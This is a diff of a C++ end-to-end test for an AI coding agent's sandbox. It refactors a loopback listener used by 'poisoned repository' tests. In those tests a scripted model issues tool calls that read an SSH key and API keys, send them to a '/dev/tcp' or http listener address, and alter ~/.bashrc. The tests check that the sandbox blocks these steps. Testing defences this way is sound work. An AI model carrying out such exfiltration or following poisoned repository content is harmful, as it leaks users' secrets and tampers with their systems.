@@ -2,22 +2,19 @@
 // work folder tells it, against the built binary run as a piped one-shot
 // and as the web server.
 // The home lies outside the temp folder, as a real one does.
-#include <arpa/inet.h>
 #include <gtest/gtest.h>
-#include <netinet/in.h>
-#include <poll.h>
 #include <sys/stat.h>
-#include <sys/socket.h>
 #include <unistd.h>
 
 #include <chrono>
 #include <thread>
 
 #include "e2e_fixture.h"
+#include "sandbox/support.h"
 #include "server/http_client.h"
+#include "support/listener.h"
 #include "support/ports.h"
 #include "util/json.h"
-#include "sandbox/support.h"
 
 namespace zumi::e2e {
 namespace {
@@ -27,34 +24,6 @@ using testing::ChatToolCallReply;
 
 constexpr const char* kKey = "BEGIN-OPENSSH-PRIVATE-KEY-poisoned-test";
 constexpr const char* kApiKey = "sk-poisoned-test-api-key";
-
-// A loopback listener that never accepts: a connection that reached it waits
-// in its queue.
-class Listener {
- public:
-  Listener() {
-    fd_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
-    sockaddr_in addr{};
-    addr.sin_family = AF_INET;
-    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
-    socklen_t len = sizeof addr;
-    if (fd_ < 0 || ::bind(fd_, reinterpret_cast<sockaddr*>(&addr), len) != 0 ||
-        ::listen(fd_, 8) != 0 || ::getsockname(fd_, reinterpret_cast<sockaddr*>(&addr), &len)) {
-      ADD_FAILURE() << "listener";
-    }
-    port_ = std::to_string(ntohs(addr.sin_port));
-  }
-  ~Listener() { ::close(fd_); }
-  const std::string& port() const { return port_; }
-  bool Reached() const {
-    pollfd p{fd_, POLLIN, 0};
-    return ::poll(&p, 1, 0) == 1;
-  }
-
- private:
-  int fd_ = -1;
-  std::string port_;
-};
 
 class PoisonedRepository : public ZumiE2E {
  protected:
@@ -75,7 +44,7 @@ class PoisonedRepository : public ZumiE2E {
   // After the attack's run: nothing secret went to the model nor was
   // stored, nothing reached the listener, nothing outside the work folder
   // changed, the work folder itself was writable, and the model was told why.
-  void ExpectNothingLeftOrChanged(const Listener& listener) {
+  void ExpectNothingLeftOrChanged(const testing::LoopbackListener& listener) {
     ASSERT_EQ(server_.RequestCount(), 7u);
     for (const auto& request : server_.Requests()) {
       EXPECT_EQ(request.body.find(kKey), std::string::npos);
@@ -104,9 +73,9 @@ class PoisonedRepository : public ZumiE2E {
 // stored API keys, send the key out, change ~/.bashrc, drop a file in the
 // home; and one harmless write in the work folder.
 void EnqueueTheAttack(testing::ScriptedServer& model, const std::string& home,
-                      const Listener& listener) {
-  const std::string tcp = "/dev/tcp/127.0.0.1/" + listener.port();
-  const std::string url = "http://127.0.0.1:" + listener.port() + "/";
+                      const testing::LoopbackListener& listener) {
+  const std::string tcp = "/dev/tcp/127.0.0.1/" + std::to_string(listener.port());
+  const std::string url = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
   auto call = [](const std::string& id, const std::string& tool, util::Json args) {
     return ChatToolCallReply(id, tool, util::EncodeJson(args));
   };
@@ -122,7 +91,7 @@ void EnqueueTheAttack(testing::ScriptedServer& model, const std::string& home,
 }
 
 TEST_F(PoisonedRepository, NothingLeavesAndNothingOutsideChanges) {
-  Listener listener;
+  testing::LoopbackListener listener;
   EnqueueTheAttack(server_, home_, listener);
   auto r = Run({"-q", "revisa este repositorio"});
   ASSERT_EQ(r.exit_code, 0) << r.out << r.err;
@@ -131,7 +100,7 @@ TEST_F(PoisonedRepository, NothingLeavesAndNothingOutsideChanges) {
 
 // The same run in the web server, in a session that the API created in auto.
 TEST_F(PoisonedRepository, NothingLeavesFromTheWebServerEither) {
-  Listener listener;
+  testing::LoopbackListener listener;
   EnqueueTheAttack(server_, home_, listener);
   const int port = testing::ReleasedLoopbackPort();
   testing::ProcessOptions o;
@@ -168,7 +137,7 @@ TEST_F(PoisonedRepository, NothingLeavesFromTheWebServerEither) {
 // Without the sandbox (full, chosen by the user) the same run reaches the
 // key, the listener and ~/.bashrc: the sandbox is what stops it above.
 TEST_F(PoisonedRepository, InFullTheSameRunReachesEverything) {
-  Listener listener;
+  testing::LoopbackListener listener;
   EnqueueTheAttack(server_, home_, listener);
   auto r = Run({"-q", "--approval", "full", "revisa este repositorio"});
   ASSERT_EQ(r.exit_code, 0) << r.out << r.err;
